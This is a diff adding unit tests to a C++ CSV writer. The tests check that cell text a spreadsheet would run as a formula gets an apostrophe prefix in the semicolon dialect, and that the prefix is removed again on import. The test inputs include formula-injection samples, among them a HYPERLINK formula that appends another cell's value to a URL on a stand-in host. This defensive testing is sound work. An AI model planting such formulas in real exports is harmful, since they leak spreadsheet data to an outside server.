@@ -165,6 +165,41 @@ TEST(CsvWriter, FieldsAreQuotedWhereTheirDialectNeeds) {
   }
 }
 
+TEST(CsvWriter, ASemicolonTextThatASpreadsheetWouldRunGetsAnApostropheTheReaderTakesAway) {
+  struct Case {
+    std::string text;
+    std::string comma, semicolon;
+  };
+  const Case cases[] = {
+      {"=1+1", "=1+1", "'=1+1"},
+      {"+7 900", "+7 900", "'+7 900"},
+      {"-5%", "-5%", "'-5%"},
+      {"@SUM(A1)", "@SUM(A1)", "'@SUM(A1)"},
+      {"\tx", "\tx", "'\tx"},
+      {"\rx", "\"\rx\"", "\"'\rx\""},  // the mark goes inside the quotes
+      {"'Ромашка", "'Ромашка", "''Ромашка"},
+      {"'", "'", "''"},
+      {"=A1;B1", "=A1;B1", "\"'=A1;B1\""},
+      {"=\"x\"", "\"=\"\"x\"\"\"", "\"'=\"\"x\"\"\""},
+      {"a=b-c", "a=b-c", "a=b-c"},  // only the first character counts
+      {"", "", ""},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.text);
+    EXPECT_EQ(csv_field(c.text, CsvDialect::COMMA), c.comma);
+    EXPECT_EQ(csv_field(c.text, CsvDialect::SEMICOLON), c.semicolon);
+    const std::string row = csv_field(c.text, CsvDialect::SEMICOLON) + ";z\r\n";
+    CsvReader reader(CsvDialect::SEMICOLON, [&](const CsvRecord& r, CsvFault f) {
+      EXPECT_EQ(f, CsvFault::NONE);
+      EXPECT_EQ(csv_unmarked(r.field(0)), c.text);
+    });
+    reader.feed(row);
+    reader.finish();
+  }
+  // An apostrophe that no such character follows is the text's own.
+  for (const char* own : {"'Ромашка", "'", "'a'", "' =x"}) EXPECT_EQ(csv_unmarked(own), own);
+}
+
 TEST(CsvExport, TheSemicolonDialectHasTheMarkAndSemicolonsAndPlainExportStaysAsItWas) {
   TempFolder folder;
   write_db("2\n1\n" + cp("Морской, 200 л") + "\n1\n2\n" + cp("Окно; юг") + "\n2\n", "", "", "", "",
@@ -178,6 +213,45 @@ TEST(CsvExport, TheSemicolonDialectHasTheMarkAndSemicolonsAndPlainExportStaysAsI
   EXPECT_EQ(r.out, plain);
   r = run_binary_with({"--csv", "comma", "--export", "aquarium"});
   EXPECT_EQ(r.out, plain);
+}
+
+TEST(CsvExport, NamesASpreadsheetWouldRunAreMarkedAndTheSemicolonFileImportsBackByteForByte) {
+  TempFolder folder;
+  const std::vector<std::string> names = {
+      "=1+1", "+7 900", "-скидка", "@admin", "\tотступ", "'Ромашка", "=HYPERLINK(\"http://x/?a=\"&A2;\"Жми\")",
+      "Иванов"};
+  std::string clients = std::to_string(names.size()) + "\n";
+  for (size_t i = 0; i < names.size(); ++i) clients += std::to_string(i + 1) + "\n" + cp(names[i]) + "\n";
+  write_db("1\n-5\n-1\n0\n", "", "", "", clients, "");
+  // Numbers are no text cells: a negative one stays a number.
+  EXPECT_EQ(run_binary_with({"--export", "aquarium", "--csv=semicolon"}).out,
+            MARK + "id;name;type\r\n-5;'-1;0\r\n");
+  RunResult r = run_binary_with({"--export", "client", "--csv=semicolon"});
+  EXPECT_EQ(r.status, 0);
+  EXPECT_EQ(r.err, "");
+  const std::string exported = MARK +
+                               "id;fio\r\n"
+                               "1;'=1+1\r\n"
+                               "2;'+7 900\r\n"
+                               "3;'-скидка\r\n"
+                               "4;'@admin\r\n"
+                               "5;'\tотступ\r\n"
+                               "6;''Ромашка\r\n"
+                               "7;\"'=HYPERLINK(\"\"http://x/?a=\"\"&A2;\"\"Жми\"\")\"\r\n"
+                               "8;Иванов\r\n";
+  EXPECT_EQ(r.out, exported);
+  // The comma dialect is for tools: every name as it is.
+  r = run_binary_with({"--export", "client"});
+  EXPECT_EQ(r.out,
+            "id,fio\r\n1,=1+1\r\n2,+7 900\r\n3,-скидка\r\n4,@admin\r\n5,\tотступ\r\n"
+            "6,'Ромашка\r\n7,\"=HYPERLINK(\"\"http://x/?a=\"\"&A2;\"\"Жми\"\")\"\r\n8,Иванов\r\n");
+  // The semicolon file into an emptied table gives the same records back.
+  write_file("clients.csv", exported);
+  write_file("db/client", "0\n");
+  r = run_binary_with({"--import", "client", "clients.csv"});
+  EXPECT_EQ(r.status, 0) << r.err;
+  EXPECT_EQ(file("db/client"), clients);
+  EXPECT_EQ(run_binary_with({"--export", "client", "--csv=semicolon"}).out, exported);
 }
 
 }  // namespace
